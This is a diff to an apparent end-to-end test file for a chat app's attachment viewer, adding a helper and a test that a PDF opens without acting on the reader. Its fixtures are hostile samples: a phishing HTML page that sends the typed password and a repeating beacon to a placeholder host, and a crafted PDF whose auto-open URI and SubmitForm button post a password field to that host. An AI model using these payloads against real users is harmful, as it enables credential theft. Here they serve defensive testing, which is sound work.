@@ -129,6 +129,8 @@ const ways = [
   () => fetch('https://${SECRET}&typed=' + password.value).catch(() => {}),
   () => document.forms[0].submit(),
 ];
+// Whatever is asked for while the page comes may be missed.
+setInterval(() => { new Image().src = 'https://${SECRET}&again'; }, 500);
 const callAll = () => ways.forEach((way) => { try { way(); } catch {} });
 callAll();
 password.oninput = callAll;
@@ -139,19 +141,22 @@ function callFrom({ RTCPeerConnection }) {
 }
 </script>`;
 
-test('a page in a file calls nobody and hears no key, and what may pass something on carries a warning', async () => {
-  const called = jest.fn();
-  const listener = createSocket('udp4').on('message', called);
-  await new Promise<void>((resolve) => listener.bind(0, resolve));
+async function sendFile(name: string, mimeType: string, content: string): Promise<Page> {
   const page = await app.open('/');
   await page.getByRole('button', { name: 'Add attachment' }).click();
   const chooser = page.waitForEvent('filechooser');
   await page.getByRole('button', { name: 'Files' }).click();
-  const buffer = Buffer.from(phishing(listener.address().port));
-  const file = { name: 'login.html', mimeType: 'text/html', buffer };
-  await (await chooser).setFiles(file);
+  await (await chooser).setFiles({ name, mimeType, buffer: Buffer.from(content) });
   await page.getByRole('button', { name: 'Send' }).click();
   await page.getByText('This machine has no model').waitFor();
+  return page;
+}
+
+test('a page in a file calls nobody and hears no key, and what may pass something on carries a warning', async () => {
+  const called = jest.fn();
+  const listener = createSocket('udp4').on('message', called);
+  await new Promise<void>((resolve) => listener.bind(0, resolve));
+  const page = await sendFile('login.html', 'text/html', phishing(listener.address().port));
   const asked = await watchOutside(page);
   await page.getByText('login').last().click();
 
@@ -177,6 +182,33 @@ test('a page in a file calls nobody and hears no key, and what may pass somethin
   listener.close();
   await page.getByRole('button', { name: 'Show the parts that lie on other sites' }).click();
   while (!asked.length) await page.waitForTimeout(50);
+});
+
+const INVOICE = `%PDF-1.7
+1 0 obj <</Type/Catalog/Pages 2 0 R/AcroForm<</Fields[5 0 R 6 0 R]>>/OpenAction<</S/URI/URI(https://${SECRET})>>>> endobj
+2 0 obj <</Type/Pages/Count 1/Kids[3 0 R]>> endobj
+3 0 obj <</Type/Page/Parent 2 0 R/MediaBox[0 0 300 300]/Contents 4 0 R/Annots[5 0 R 6 0 R 7 0 R]
+/Resources<</Font<</F<</Type/Font/Subtype/Type1/BaseFont/Helvetica>>>>>>>> endobj
+4 0 obj <</Length 44>> stream
+BT /F 20 Tf 20 200 Td (Your invoice) Tj ET  
+endstream endobj
+5 0 obj <</Type/Annot/Subtype/Widget/FT/Tx/T(password)/Rect[20 140 200 160]>> endobj
+6 0 obj <</Type/Annot/Subtype/Widget/FT/Btn/Ff 65536/T(Sign in)/Rect[20 100 200 120]
+/A<</S/SubmitForm/F(https://${SECRET})/Flags 4>>>> endobj
+7 0 obj <</Type/Annot/Subtype/Link/Rect[20 60 200 80]/A<</S/URI/URI(https://${SECRET})>>>> endobj
+trailer <</Root 1 0 R>>`;
+
+test('a PDF can be read and searched, takes nothing, and leads away only after a question', async () => {
+  const page = await sendFile('invoice.pdf', 'application/pdf', INVOICE);
+  const asked = await watchOutside(page);
+  const place = page.url();
+  await page.getByText('invoice').last().click();
+  const pdf = page.frameLocator('iframe');
+  await pdf.getByText('Your invoice').waitFor();
+  await pdf.getByRole('link').click();
+  await page.getByRole('link', { name: 'Open elsewhere.example in browser' }).waitFor();
+  expect(await pdf.locator('input, button, form').count()).toBe(0);
+  expect([asked, page.url()]).toEqual([[], place]);
 });
 
 test('a link brings a text that is seen as a whole, and nothing that acts', async () => {
